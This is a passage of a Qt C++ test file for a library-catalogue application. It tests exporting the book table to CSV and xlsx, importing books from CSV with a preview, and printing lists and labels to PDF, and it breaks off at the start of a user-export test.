// Lists in and out: the central table to xlsx/csv, books from csv with a preview,
// the table and book labels printed to PDF.
#include "beifenggongnenglan.h"
#include "ceshi.h"
#include "changgongzuo.h"
#include "daoruyulan.h"
#include "database.h"
#include "dayinyulan.h"
#include "mainwindow.h"
#include "quanju.h"
#include "shujidaoru.h"
#include "wenjianduihua.h"

#include <QAbstractItemModel>
#include <QAction>
#include <QCryptographicHash>
#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QGridLayout>
#include <QHash>
#include <QInputDialog>
#include <QLabel>
#include <QLineEdit>
#include <QPrintDialog>
#include <QPrintPreviewDialog>
#include <QPrintPreviewWidget>
#include <QPrinter>
#include <QProgressDialog>
#include <QProcess>
#include <QPushButton>
#include <QRegularExpression>
#include <QSqlDatabase>
#include <QSqlQuery>
#include <QStandardItemModel>
#include <QTableView>
#include <QTextCodec>
#include <QXmlStreamReader>
#include <QtTest>

#include <functional>

using namespace ceshi;

namespace {

// Each button is found by its exact visible text, so these strings must match the backup panel's
// labels character for character; beiFengAnNiu returns null for a text that matches no button.
const QString DAO_CHU = QStringLiteral("导出表格");
const QString DAO_RU = QStringLiteral("导入书籍");
const QString DA_YIN = QStringLiteral("打印表格");
const QString BIAO_QIAN = QStringLiteral("打印标签");

// Stand-ins for the file dialogs and the print preview.
QStringList daAn;
// Each print test sets this path before its click. jiaYuLan puts it at the front of daAn, so the
// print lands here even when other paths are already queued.
QString pdfLu;
QString moRenLu;  // the name the last save dialog offered
// Installed as beifen::baoCunDuiHua by JiaDuiHua. It keeps the offered default name in moRenLu,
// then hands out queued answers first in, first out. loanListsCarryTheirTitle reads moRenLu to
// check that the offered name ends in _<title>.xlsx. With nothing queued it returns an empty
// QString.
QString jiaBaoCun(QWidget*, const QString&, const QString& moRen, const QString&, QFileDialog::Options)
{
    moRenLu = moRen;
    return daAn.isEmpty() ? QString() : daAn.takeFirst();
}
// Shares the daAn queue with jiaBaoCun, so a test that opens one file and saves another uses up
// its answers in call order. The default name and filter are not used.
QString jiaDaKai(QWidget*, const QString&, const QString&, const QString&)
{
    return daAn.isEmpty() ? QString() : daAn.takeFirst();
}
// Prints what the preview would show to the PDF file `pdfLu`, as its PDF action does:
// through the program's save dialog and its rules.
bool jiaYuLan(QWidget* fu, QPrinter* p, const std::function<void(QPrinter*)>& hua)
{
    // Prepended rather than appended, so the save dialog inside daYinDaoPdf takes the PDF path
    // first while any answers queued earlier wait behind it.
    daAn.prepend(pdfLu);
    // Success means daYinDaoPdf returned a non-empty path. A refused or empty choice makes the
    // preview count as not printed.
    return !beifen::daYinDaoPdf(fu, p, hua).isEmpty();
}

// Swaps the three beifen hooks for the scope of one test. The constructor empties the queue and
// installs the functions above; the destructor puts the zhen* functions back. A QVERIFY that
// returns early from the test therefore still restores them.
struct JiaDuiHua {
    JiaDuiHua()
    {
        // Clearing first means answers a previous test left unused are not consumed here.
        daAn.clear();
        beifen::baoCunDuiHua = jiaBaoCun;
        beifen::daKaiDuiHua = jiaDaKai;
        beifen::yuLanDaYin = jiaYuLan;
    }
    ~JiaDuiHua()
    {
        beifen::baoCunDuiHua = beifen::zhenBaoCunDuiHua;
        beifen::daKaiDuiHua = beifen::zhenDaKaiDuiHua;
        beifen::yuLanDaYin = beifen::zhenYuLanDaYin;
    }
};

// Waits for the next visible top-level dialog of type T and hands it to `zuo`.
template <typename T>
class DaFu : public QObject
{
public:
    // Polls the top-level widgets every 10 ms. It can only fire while an event loop runs, such as
    // the loop of a dialog the click opens, so it must be constructed before the click that shows
    // T.
    explicit DaFu(std::function<void(T*)> zuo) : zuo_(std::move(zuo))
    {
        connect(&t_, &QTimer::timeout, this, [this] {
            for (QWidget* w : QApplication::topLevelWidgets()) {
                auto* d = qobject_cast<T*>(w);
                if (d && d->isVisible()) {
                    // The timer stops before zuo_ runs because zuo_ may trigger actions that start
                    // nested loops. A running timer would then fire again and act on the same
                    // dialog a second time.
                    t_.stop();
                    // Set before zuo_ runs, so a test can tell that the dialog appeared at all,
                    // even if zuo_ closes it at once.
                    daFuLe = true;
                    zuo_(d);
                    return;
                }
            }
        });
        // If no dialog of type T ever appears, the timer keeps polling until the object goes out
        // of scope at the end of the test block.
        t_.start(10);
    }
    bool daFuLe = false;

private:
    std::function<void(T*)> zuo_;
    QTimer t_;
};

// Runs an external tool synchronously and decodes its standard output as UTF-8. A tool that does
// not start or does not finish within 60 seconds yields "<no answer>". That text matches none of
// the callers' patterns (pdfYeShu then gives -1), so the check fails instead of hanging.
QString yunXing(const QString& cheng, const QStringList& can)
{
    QProcess p;
    p.start(cheng, can);
    if (!p.waitForFinished(60000))
        return QStringLiteral("<no answer>");
    return QString::fromUtf8(p.readAllStandardOutput());
}

// True only when the file opened with truncation and every byte was written. A short write counts
// as failure.
bool xieWenJian(const QString& lu, const QByteArray& nei)
{
    QFile f(lu);
    return f.open(QIODevice::WriteOnly | QIODevice::Truncate) && f.write(nei) == nei.size();
}

// A missing or unreadable file gives an empty array, and the byte comparisons after it then fail.
QByteArray duWenJian(const QString& lu)
{
    QFile f(lu);
    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
}

// The eleven shuJi columns in the order the central table shows them. tianShu's eleven
// placeholders, the index loops up to 11 and shuZiLie all rely on this count and order.
const QString SHU_LIE =
    QStringLiteral("id, shuMing, zuoZhe, ISBN, yeShu, jiaGe, chuBanShe, chuBanRiQi, zhuangTai, jieYueReng, beiZhu");

// Takes exactly eleven values in SHU_LIE order, id first; missing values are not filled in.
bool tianShu(const QVariantList& shiYiGe)
{
    return zhiXing(QStringLiteral("INSERT INTO shuJi (") + SHU_LIE + QStringLiteral(") VALUES (?,?,?,?,?,?,?,?,?,?,?)"),
                   shiYiGe);
}

// `n` books 测试书籍0001... in one statement.
bool tianHenDuoShu(int n)
{
    // The recursive CTE counts i from 1 to n. substr(CAST(10000 + i AS TEXT), 2) zero-pads to four
    // digits: i = 7 gives '10007', then '0007', so the title is 测试书籍0007. The suffixes stay
    // distinct only for n up to 9999. Pages cycle through 100..599 by i % 500 + 100, and the ISBN
    // carries the same four digits.
    return zhiXing(
        QStringLiteral("INSERT INTO shuJi (") + SHU_LIE
            + QStringLiteral(
                ") WITH RECURSIVE k(i) AS (SELECT 1 UNION ALL SELECT i + 1 FROM k WHERE i < ?)"
                " SELECT i, '测试书籍' || substr(CAST(10000 + i AS TEXT), 2) || '：一部关于小城图书馆的长篇小说',"
                " '作者' || i, '978711100' || substr(CAST(10000 + i AS TEXT), 2), i % 500 + 100, '35.5',"
                " '人民文学出版社',"
                " '2020-01', '未借', '', '馆藏第二书库三层东侧书架' FROM k"),
        {n});
}

// Ordering by id keeps the rows index-aligned with the lists the tests built in id order.
QList<QVariantList> suoYouShu()
{
    return hang(QStringLiteral("SELECT ") + SHU_LIE + QStringLiteral(" FROM shuJi ORDER BY id"));
}

// The default credentials belong to the account that usersExportWithoutPasswords finds as the
// only, admin-typed user. importOnlyForAdministrators passes a normal user's instead.
std::unique_ptr<MainWindow> dengLuHou(const QString& ming = QStringLiteral("admin"),
                                      const QString& miMa = QStringLiteral("tulip"))
{
    auto w = xinChuangKou();
    dengLu(*w, ming, miMa);
    return w;
}

// Fills the central table with every stored book. A failing QVERIFY records the failure and
// returns from this helper only, so the caller's next lines still run.
void lieChuShu(MainWindow& w)
{
    w.qpb_ShuJi->click();
    QAbstractButton* b = anNiu(&w, QStringLiteral("列出所有书籍"));
    QVERIFY(b);
    b->click();
}

// Chooses the backup function first because its buttons exist in qgb_GongNengMianBan only while
// that function is shown. Returns null when no button there carries the text t.
QAbstractButton* beiFengAnNiu(MainWindow& w, const QString& t)
{
    w.qpb_BeiFeng->click();
    return anNiu(w.qgb_GongNengMianBan, t);
}

// The text includes the line break exactly as the button shows it; importOnlyForAdministrators
// compares the button text to the same string.
const QString DAO_CHU_KU = QStringLiteral("导出数据库\n（多备份哈！）");
// The text of the preview's own action, found by shuChu and counted among the visible actions in
// previewPrintsToFilesOnlyThroughTheProgram.
const QString PDF_DONG_ZUO = QStringLiteral("打印到PDF文件…");

// Runs one output of the backup panel to the file name `lu`, as the save dialog returns it:
// the database export, the table export (xlsx or csv by the name), or the table or the
// labels printed through the real preview and its PDF action. False when the preview had
// no such action.
bool shuChu(MainWindow& w, const QString& shuChuMing, const QString& lu)
{
    // "pdf" and "labels" go through the print preview. "database" and any other name (xlsx, csv)
    // go straight to the save dialog, which is answered with lu.
    const bool daYin = shuChuMing == QLatin1String("pdf") || shuChuMing == QLatin1String("labels");
    const QString anNiuWenBen = shuChuMing == QLatin1String("database") ? DAO_CHU_KU
                                : shuChuMing == QLatin1String("pdf")    ? DA_YIN
                                : shuChuMing == QLatin1String("labels") ? BIAO_QIAN
                                                                        : DAO_CHU;
    QAbstractButton* b = beiFengAnNiu(w, anNiuWenBen);
    if (!b)
        return false;
    // Replaces the queue, so lu is the only answer the save dialog can take.
    daAn = QStringList{lu};
    // The real preview is installed for this click so that yuLan can find a QPrintPreviewDialog.
    // Afterwards jiaYuLan goes back for the later steps of the same test.
    beifen::yuLanDaYin = beifen::zhenYuLanDaYin;
    // Outputs that print nothing need no preview action and count as found from the start. A print
    // output turns true only when its PDF action was visible and was triggered.
    bool youDongZuo = !daYin;
    // Printing labels first asks for a start position through a QInputDialog; accepting keeps the
    // offered value.
    DaFu<QInputDialog> biaoQian([](QInputDialog* d) { d->accept(); });
    // Triggering the PDF action prints to lu through the program's save dialog. If the preview is
    // still open afterwards it is rejected, so the click can return.
    DaFu<QPrintPreviewDialog> yuLan([&](QPrintPreviewDialog* d) {
        for (QAction* a : d->findChildren<QAction*>())
            if (a->text() == PDF_DONG_ZUO && a->isVisible()) {
                youDongZuo = true;
                a->trigger();
                break;
            }
        if (d->isVisible())
            d->reject();
    });
    // Both DaFu objects are polling before this click, so they can answer the dialogs that open
    // while it runs.
    b->click();
    beifen::yuLanDaYin = jiaYuLan;
    return youDongZuo;
}

// The suffix each output writes. Both print outputs, and any name not listed, fall through to
// .pdf.
QString houZhui(const QString& shuChuMing)
{
    if (shuChuMing == QLatin1String("database"))
        return QStringLiteral(".dat");
    if (shuChuMing == QLatin1String("csv"))
        return QStringLiteral(".csv");
    if (shuChuMing == QLatin1String("xlsx"))
        return QStringLiteral(".xlsx");
    return QStringLiteral(".pdf");
}

// Every file below `gen` (hidden ones and links too) with a hash of its bytes.
QMap<QString, QByteArray> quanBuWenJian(const QString& gen)
{
    QMap<QString, QByteArray> m;
    QDirIterator it(gen, QDir::Files | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot,
                    QDirIterator::Subdirectories);
    while (it.hasNext()) {
        const QString lu = it.next();
        // A link is recorded by its target path, not hashed through. A dangling link needs no
        // read, and a link replaced by a regular file shows up as a change.
        m.insert(lu, QFileInfo(lu).isSymLink()
                         ? QByteArray("link to ") + QFile::encodeName(QFileInfo(lu).symLinkTarget())
                         : QCryptographicHash::hash(duWenJian(lu), QCryptographicHash::Sha256));
    }
    return m;
}

// Rows of the preview: line number and problem text of every row.
struct YuLanHang {
    // Filled from model columns 0, 11 and 1. Tests compare wenTi by prefix because a problem text
    // can carry more detail after it.
    QString hangHao, wenTi, shuMing;
};
QList<YuLanHang> yuLanHang(DaoRuYuLan* d)
{
    QList<YuLanHang> h;
    // Read from inside DaFu while the preview is still open, before the button that closes it is
    // clicked.
    const QAbstractItemModel* m = d->qtv_DaoRu->model();
    for (int r = 0; r < m->rowCount(); ++r)
        h << YuLanHang{m->index(r, 0).data().toString(), m->index(r, 11).data().toString(),
                       m->index(r, 1).data().toString()};
    return h;
}

// Imports `lu` through the button, the preview answered with `anNiuWenBen`.
QList<YuLanHang> daoRu(MainWindow& w, const QString& lu, const QString& anNiuWenBen = QStringLiteral("导入"))
{
    // Returns an empty list both when the import button is missing and when no preview appeared,
    // so callers check the size.
    QList<YuLanHang> jian;
    QAbstractButton* b = beiFengAnNiu(w, DAO_RU);
    if (!b)
        return jian;
    // Queued after the button lookup and before the click. The open-file dialog the click shows
    // takes lu as its answer.
    daAn = QStringList{lu};
    DaFu<DaoRuYuLan> fu([&](DaoRuYuLan* d) {
        jian = yuLanHang(d);
        (anNiuWenBen == QStringLiteral("导入") ? d->qpb_DaoRu_DaoRu : d->qpb_DaoRu_QuXiao)->click();
    });
    b->click();
    return jian;
}

// The cells of the first sheet of an xlsx file, read through unzip and an XML reader.
struct XlsxGe {
    // For a shared-string cell this holds the resolved text, not the index stored in the sheet.
    QString wenBen;
    // True when the cell has no t attribute or t="n", that is, when it is stored as a number.
    bool shuZi = false;
    // True when the cell's style index leads to a format whose font has a b element.
    bool cu = false;
};
struct Xlsx {
    QHash<QString, XlsxGe> ge;  // by reference ("A1")
    QString dongJie;            // the pane's state and split
    QMap<int, double> lieKuan;  // column number (1-based) -> width
};

Xlsx duXlsx(const QString& lu)
{
    Xlsx x;
    // Extracts one zip member to standard output with unzip -p, so the test needs unzip on the
    // PATH. A missing member gives empty text and a reader with nothing to read.
    const auto bu = [&](const char* ming) {
        return yunXing(QStringLiteral("unzip"), {QStringLiteral("-p"), lu, QString::fromLatin1(ming)});
    };
    QStringList gongXiang;
    {
        // Each si element starts a new entry and every t inside it is appended. A string stored as
        // several runs therefore comes back whole, at the index its cells use.
        QXmlStreamReader r(bu("xl/sharedStrings.xml"));
        while (!r.atEnd())
            if (r.readNext() == QXmlStreamReader::StartElement) {
                if (r.name() == QLatin1String("si"))
                    gongXiang << QString();
                else if (r.name() == QLatin1String("t"))
                    gongXiang.last() += r.readElementText();
            }
    }
    QList<bool> ziTiCu, geShiCu;
    {
        // A cell's s attribute indexes cellXfs, each xf names a fontId, and each font is bold when
        // it contains a b element. The zaiZiTi and zaiGeShi flags confine the matching to the
        // fonts and cellXfs lists, so font or xf elements elsewhere in the file do not shift the
        // indices.
        QXmlStreamReader r(bu("xl/styles.xml"));
        bool zaiZiTi = false, zaiGeShi = false;
        QList<int> geShiZiTi;
        while (!r.atEnd()) {
            r.readNext();
            if (r.isStartElement()) {
                if (r.name() == QLatin1String("fonts"))
                    zaiZiTi = true;
                else if (r.name() == QLatin1String("cellXfs"))
                    zaiGeShi = true;
                else if (zaiZiTi && r.name() == QLatin1String("font"))
                    ziTiCu << false;
                else if (zaiZiTi && r.name() == QLatin1String("b"))
                    ziTiCu.last() = true;
                else if (zaiGeShi && r.name() == QLatin1String("xf"))
                    geShiZiTi << r.attributes().value(QLatin1String("fontId")).toInt();
            } else if (r.isEndElement()) {
                if (r.name() == QLatin1String("fonts"))
                    zaiZiTi = false;
                else if (r.name() == QLatin1String("cellXfs"))
                    zaiGeShi = false;
            }
        }
        // geShiCu[i] is true when format i uses a bold font. value() gives false for a fontId
        // outside the list.
        for (int f : geShiZiTi)
            geShiCu << ziTiCu.value(f);
    }
    QXmlStreamReader r(bu("xl/worksheets/sheet1.xml"));
    while (!r.atEnd()) {
        r.readNext();
        if (!r.isStartElement())
            continue;
        const QXmlStreamAttributes a = r.attributes();
        // Stored as state:ySplit, for example "frozen:1" when the first row is frozen.
        if (r.name() == QLatin1String("pane")) {
            x.dongJie = a.value(QLatin1String("state")).toString() + QLatin1Char(':')
                        + a.value(QLatin1String("ySplit")).toString();
        } else if (r.name() == QLatin1String("col")) {
            // Keyed by the min attribute only, so a col element that spans several columns records
            // its width under the first of them.
            x.lieKuan[a.value(QLatin1String("min")).toInt()] = a.value(QLatin1String("width")).toDouble();
        } else if (r.name() == QLatin1String("c")) {
            XlsxGe g;
            const QString ming = a.value(QLatin1String("r")).toString();
            const QString lei = a.value(QLatin1String("t")).toString();
            // A cell without an s attribute reads index 0, so it takes the first format's
            // boldness.
            g.cu = geShiCu.value(a.value(QLatin1String("s")).toInt());
            // Reads on to this c element's end, so any v or t found belongs to this cell and not
            // to the next one.
            while (!(r.isEndElement() && r.name() == QLatin1String("c")) && !r.atEnd()) {
                r.readNext();
                if (r.isStartElement() && r.name() == QLatin1String("v")) {
                    const QString v = r.readElementText();
                    // t="s" looks the value up in gongXiang by index; other typed values such as
                    // booleans or formula strings keep the raw text and count as non-numbers.
                    g.shuZi = lei.isEmpty() || lei == QLatin1String("n");
                    g.wenBen = lei == QLatin1String("s") ? gongXiang.value(v.toInt()) : v;
                } else if (r.isStartElement() && r.name() == QLatin1String("t") && lei == QLatin1String("inlineStr")) {
                    g.wenBen += r.readElementText();  // a text written in place, not shared
                }
            }
            // A reference that occurs twice keeps the later cell.
            x.ge.insert(ming, g);
        }
    }
    return x;
}

// Turns a 0-based row and column into a cell reference: geMing(0, 10) is "K1" and geMing(1500, 1)
// is "B1501". Only single letters are produced, so columns run A to Z.
QString geMing(int hangHao, int lie)
{
    return QString(QChar('A' + lie)) + QString::number(hangHao + 1);
}

int pdfYeShu(const QString& lu)
{
    // Takes the number after "Pages:" in pdfinfo's output. No match, including "<no answer>",
    // gives -1.
    const QRegularExpressionMatch m =
        QRegularExpression(QStringLiteral("Pages:\\s+(\\d+)")).match(yunXing(QStringLiteral("pdfinfo"), {lu}));
    return m.hasMatch() ? m.captured(1).toInt() : -1;
}

QString pdfYe(const QString& lu, int ye)
{
    // "-f" and "-l" limit pdftotext to the one page, and "-" sends its text to standard output.
    return yunXing(QStringLiteral("pdftotext"), {QStringLiteral("-f"), QString::number(ye), QStringLiteral("-l"),
                                                 QString::number(ye), lu, QStringLiteral("-")});
}

}  // namespace

class tst_lists : public QObject
{
    Q_OBJECT
private slots:
    void csvRoundTrip();
    void holdingsTravelThroughCsv();
    void xlsxCellsReadBack();
    void usersExportWithoutPasswords();
    void exportReplacesOrFails_data();
    void exportReplacesOrFails();
    void importEncodings_data();
    void importEncodings();
    void previewShowsEveryProblem();
    void failedImportWritesNothing();
    void importLineEndsAndEncodings_data();
    void importLineEndsAndEncodings();
    void importReadsEachFieldByItsLabel_data();
    void importReadsEachFieldByItsLabel();
    void importedListingEditsTheStoredBooks();
    void importOnlyForAdministrators();
    void printedListPages_data();
    void printedListPages();
    void loanListsCarryTheirTitle_data();
    void loanListsCarryTheirTitle();
    void labelBarcodesScanToIds();
    void spineLabelsCarryCallNumbers();
    void realPreviewShowsPages();
    void outputsNeverReplaceDatabaseFiles_data();
    void outputsNeverReplaceDatabaseFiles();
    void appendedSuffixAsksBeforeReplacing_data();
    void appendedSuffixAsksBeforeReplacing();
    void previewPrintsToFilesOnlyThroughTheProgram();
    void loginFadeInKeepsTheChosenFunction();
    void csvCellsAreNoFormulas();
    void longJobsCountWhileTheWindowRuns_data();
    void longJobsCountWhileTheWindowRuns();
    void cancelledJobsLeaveTheirTarget_data();
    void cancelledJobsLeaveTheirTarget();
};

// Exports three awkward rows to CSV, empties shuJi, imports the file back and compares every
// stored column as text.
void tst_lists::csvRoundTrip()
{
    JiaYuan jia;
    TiShi tishi;
    JiaDuiHua jd;
    auto w = dengLuHou();
    // Row 2 holds a quote, a comma and a line break inside fields. Row 3 holds leading and
    // trailing spaces, an ISBN with leading zeros and a negative price. All of these must come
    // back unchanged.
    const QList<QVariantList> yuan = {
        {1, "三体", "刘慈欣", "9787536692930", "302", "23.00", "重庆出版社", "2008-01", "未借", "", "科幻，第一部"},
        {2, "他说\"你好\"", "作者, 逗号", "", "", "", "", "", "已借", "小明", "两行\n备注"},
        {3, "  前后空格  ", "", "0012", "", "-1.5", "", "", "未借", "", ""},
    };
    for (const QVariantList& s : yuan)
        QVERIFY(tianShu(s));
    lieChuShu(*w);
    // The .csv suffix is what selects the CSV writer; a name without it becomes a workbook, as
    // xlsxCellsReadBack shows.
    const QString lu = jia.lu() + QStringLiteral("/书籍.csv");
    daAn = QStringList{lu};
    QAbstractButton* b = beiFengAnNiu(*w, DAO_CHU);
    QVERIFY(b);
    // Choosing the function emptied the table; the panel works on the listing shown before.
    QCOMPARE(qsim_BiaoGe->columnCount(), 0);
    auto* ban = qobject_cast<BeiFengGongNengLan*>(w->qgb_GongNengMianBan);
    QVERIFY(ban);
    QCOMPARE(ban->qlb_BeiFeng_NeiRong->text(), QStringLiteral("表格内容：书籍列表，共3行"));
    // Prompts recorded so far are dropped, so zuiHouWenBen afterwards is this export's own
    // outcome.
    tishi.qingKong();
    b->click();
    QCOMPARE(tishi.zuiHouWenBen(), QStringLiteral("导出成功：【") + lu + QStringLiteral("】"));
    const QByteArray nei = duWenJian(lu);
    // Byte-order mark, quoted header, CRLF, doubled quotes.
    QVERIFY2(nei.startsWith(QByteArrayLiteral("\xEF\xBB\xBF\"ID\",\"书名\",\"作者\",\"ISBN\",\"页数\",\"价格\","
                                              "\"出版社\",\"出版日期\",\"状态\",\"借阅人\",\"备注\"\r\n")),
             nei.left(120).constData());
    QVERIFY(nei.contains("\"2\",\"他说\"\"你好\"\"\",\"作者, 逗号\""));
    QVERIFY(!QFileInfo::exists(lu + QStringLiteral(".tmp")));

    // Into an empty catalogue: the same rows come back.
    QVERIFY(zhiXing(QStringLiteral("DELETE FROM shuJi")));
    tishi.qingKong();
    const QList<YuLanHang> jian = daoRu(*w, lu);
    QCOMPARE(jian.size(), 3);
    for (const YuLanHang& h : jian)
        QCOMPARE(h.wenTi, QStringLiteral("可导入"));
    QCOMPARE(tishi.zuiHouWenBen(), QStringLiteral("导入完成：增加3本书籍，跳过0行。"));
    const QList<QVariantList> hou = suoYouShu();
    QCOMPARE(hou.size(), yuan.size());
    // Compared as text because the stored values may come back as numbers or strings.
    for (int i = 0; i < yuan.size(); ++i)
        for (int c = 0; c < 11; ++c)
            QCOMPARE(hou[i][c].toString(), yuan[i][c].toString());
    // The central table shows the imported books.
    QCOMPARE(qsim_BiaoGe->rowCount(), 3);
}

// A book list exported with the books' holdings carries them as columns of their own, and
// comes back with them into an empty catalogue; a file naming books of the catalogue with a
// call number or a location gives those books theirs, and a file without those columns
// imports as always.
void tst_lists::holdingsTravelThroughCsv()
{
    JiaYuan jia;
    TiShi tishi;
    JiaDuiHua jd;
    auto w = dengLuHou();
    QVERIFY(tianShu({1, "三体", "刘慈欣", "", "", "", "", "", "未借", "", ""}));
    QVERIFY(tianShu({2, "球状闪电", "刘慈欣", "", "", "", "", "", "未借", "", ""}));
    // Only book 1 gets an extension row. Book 2's four holdings columns are therefore exported
    // empty, as the next check expects.
    QVERIFY(zhiXing(QStringLiteral("INSERT INTO shuJiKuoZhan (shuJiId, suoShuHao, weiZhi, ruCang, kuCunZhuangTai)"
                                   " VALUES (1, 'I247.55/1', 'C架', '2020-09-01', '损坏')")));
    lieChuShu(*w);
    const QString lu = jia.lu() + QStringLiteral("/书籍.csv");
    daAn = QStringList{lu};
    QAbstractButton* b = beiFengAnNiu(*w, DAO_CHU);
    QVERIFY(b);
    tishi.qingKong();
    b->click();
    QCOMPARE(tishi.zuiHouWenBen(), QStringLiteral("导出成功：【") + lu + QStringLiteral("】"));
    const QByteArray nei = duWenJian(lu);
    QVERIFY2(nei.startsWith(QByteArrayLiteral("\xEF\xBB\xBF\"ID\",\"书名\",\"作者\",\"ISBN\",\"页数\",\"价格\","
                                              "\"出版社\",\"出版日期\",\"状态\",\"借阅人\",\"备注\",\"索书号\",\"位置\","
                                              "\"入藏日期\",\"库存状态\"\r\n")),
             nei.left(200).constData());
    QVERIFY(nei.contains("\"三体\",\"刘慈欣\",\"\",\"\",\"\",\"\",\"\",\"未借\",\"\",\"\",\"I247.55/1\",\"C架\","
                         "\"2020-09-01\",\"损坏\"\r\n"));
    QVERIFY(nei.contains("\"球状闪电\",\"刘慈欣\",\"\",\"\",\"\",\"\",\"\",\"未借\",\"\",\"\",\"\",\"\",\"\",\"\"\r\n"));

    // Into an empty catalogue: the call number, location and date come back; a state is no
    // column of the import.
    QVERIFY(zhiXing(QStringLiteral("DELETE FROM shuJiKuoZhan")));
    // Both tables are emptied, so the import has to recreate the holdings row itself.
    QVERIFY(zhiXing(QStringLiteral("DELETE FROM shuJi")));
    tishi.qingKong();
    QCOMPARE(daoRu(*w, lu).size(), 2);
    QCOMPARE(tishi.zuiHouWenBen(), QStringLiteral("导入完成：增加2本书籍，跳过0行。"));
    // kuCunZhuangTai returns NULL, shown as '-' by COALESCE: the state is written on export but
    // not read back on import.
    QCOMPARE(hang(QStringLiteral("SELECT s.shuMing, k.suoShuHao, k.weiZhi, k.ruCang, COALESCE(k.kuCunZhuangTai, '-')"
                                 " FROM shuJi s JOIN shuJiKuoZhan k ON k.shuJiId = s.id")),
             (QList<QVariantList>{{"三体", "I247.55/1", "C架", "2020-09-01", "-"}}));

    // A shelf gets its call numbers: books of the catalogue by title, one new book, one row
    // of the catalogue without holdings (refused as before) and a date that is none.
    const QString jia2 = jia.lu() + QStringLiteral("/书架.csv");
    QFile f(jia2);
    QVERIFY(f.open(QIODevice::WriteOnly));
    // 球状闪电 is stored and gains a call number and a location. 三体 has an empty call number, so only
    // its location changes and I247.55/1 stays. 超新星纪元 is new. 流浪地球's date 去年 is not a date, so
    // that row is refused.
    f.write("\xEF\xBB\xBF书名,索书号,位置,入藏日期\r\n"
            "球状闪电,I247.55/2,C架,\r\n"
            "三体,,D架,\r\n"
            "超新星纪元,I247.55/3,C架,2021-03-01\r\n"
            "流浪地球,I247.55/4,C架,去年\r\n");
    f.close();
    // Inserted after the file was written but before the import, so 流浪地球 is a catalogue book when
    // the preview is built.
    QVERIFY(tianShu({3, "流浪地球", "刘慈欣", "", "", "", "", "", "未借", "", ""}));
    tishi.qingKong();
    const QList<YuLanHang> jian = daoRu(*w, jia2);
    QCOMPARE(jian.size(), 4);
    QCOMPARE(jian[0].wenTi, QStringLiteral("更新馆藏：索书号:I247.55/2，位置:C架"));
    QCOMPARE(jian[1].wenTi, QStringLiteral("更新馆藏：位置:D架"));
    QCOMPARE(jian[2].wenTi, QStringLiteral("可导入"));
    QCOMPARE(jian[3].wenTi, QStringLiteral("入藏日期应写成2024-09-01的样子"));
    // One added (超新星纪元), two holdings updated (球状闪电, 三体), one skipped (流浪地球).
    QCOMPARE(tishi.zuiHouWenBen(), QStringLiteral("导入完成：增加1本书籍，更新2本书籍的馆藏信息，跳过1行。"));
    // An empty date in the file leaves 三体's stored 2020-09-01 in place and leaves 球状闪电's date
    // NULL.
    QCOMPARE(hang(QStringLiteral("SELECT s.shuMing, k.suoShuHao, k.weiZhi, COALESCE(k.ruCang, '-') FROM shuJi s"
                                 " JOIN shuJiKuoZhan k ON k.shuJiId = s.id ORDER BY s.id")),
             (QList<QVariantList>{{"三体", "I247.55/1", "D架", "2020-09-01"},
                                  {"球状闪电", "I247.55/2", "C架", "-"},
                                  {"超新星纪元", "I247.55/3", "C架", "2021-03-01"}}));
}

void tst_lists::xlsxCellsReadBack()
{
    JiaYuan jia;
    TiShi tishi;
    JiaDuiHua jd;
    auto w = dengLuHou();
    // The long title must make column B wider than column A, as the last check of this test
    // requires.
    QVERIFY(tianShu({1, "中华人民共和国史纲要（修订版）", "编写组", "9787111111111", "560", "39.50", "出版社",
                     "2019-05", "未借", "", "备注"}));
    // Characters of two, three and four bytes in UTF-8 (one outside the BMP).
    QVERIFY(tianShu({7, "短", "é 𠀀 📚", "ISBN-X", "12页", "8", "", "", "已借", "张三", ""}));
    lieChuShu(*w);
    // Row -1 takes the horizontal headers, so shiTu[0] is the header row and shiTu[r + 1] is model
    // row r.
    QList<QStringList> shiTu;  // what the table showed: header, then rows
    for (int r = -1; r < qsim_BiaoGe->rowCount(); ++r) {
        QStringList h;
        for (int c = 0; c < 11; ++c)
            h << (r < 0 ? qsim_BiaoGe->headerData(c, Qt::Horizontal) : qsim_BiaoGe->index(r, c).data()).toString();
        shiTu << h;
    }
    QCOMPARE(shiTu.size(), 3);
    // A name without suffix becomes a workbook.
    const QString lu = jia.lu() + QStringLiteral("/导出");
    daAn = QStringList{lu};
    QAbstractButton* b = beiFengAnNiu(*w, DAO_CHU);
    QVERIFY(b);
    b->click();
    QVERIFY(QFileInfo::exists(lu + QStringLiteral(".xlsx")));
    // Only files named after 导出 are kept, so any temporary sibling of the target would show up
    // here.
    QCOMPARE(QDir(jia.lu()).entryList(QDir::Files | QDir::Hidden).filter(QStringLiteral("导出")),
             QStringList{QStringLiteral("导出.xlsx")});  // no temporary file left
    const Xlsx x = duXlsx(lu + QStringLiteral(".xlsx"));
    // "frozen:1" means the pane split below row 1, keeping the header in view while scrolling.
    QCOMPARE(x.dongJie, QStringLiteral("frozen:1"));
    // Header cells carry the table's header text, are bold and are stored as text.
    for (int c = 0; c < 11; ++c) {
        const XlsxGe g = x.ge.value(geMing(0, c));
        QCOMPARE(g.wenBen, shiTu[0][c]);
        QVERIFY(g.cu);
        QVERIFY(!g.shuZi);
    }
    // ID and price hold numbers only; ISBN (13 digits) and pages ("12页") stay texts.
    const bool shuZiLie[11] = {true, false, false, false, false, true, false, false, false, false, false};
    // Two data rows, at sheet rows 2 and 3.
    for (int r = 0; r < 2; ++r)
        for (int c = 0; c < 11; ++c) {
            const QString t = shiTu[r + 1][c];
            const XlsxGe g = x.ge.value(geMing(r + 1, c));
            QVERIFY2(!g.cu, qPrintable(geMing(r + 1, c)));
            // Empty cells are skipped because the sheet may hold no value for them.
            if (t.isEmpty())
                continue;
            QCOMPARE(g.shuZi, shuZiLie[c]);
            // Numbers are compared as doubles because "39.50" may be stored as 39.5.
            if (g.shuZi)
                QCOMPARE(g.wenBen.toDouble(), t.toDouble());
            else
                QCOMPARE(g.wenBen, t);
        }
    QVERIFY(x.lieKuan.value(2) > x.lieKuan.value(1) * 2);  // the long Chinese title is wider than the id
}

void tst_lists::usersExportWithoutPasswords()
{
    JiaYuan jia;
    TiShi tishi;
    JiaDuiHua jd;
    auto w = dengLuHou();
    w->qpb_YongHu->click();
    QAbstractButton* lie = anNiu(w.get(), QStringLiteral("列出所有用户"));
    QVERIFY(lie);
    lie->click();
    // The table shows four columns here, yet the export below writes only three.
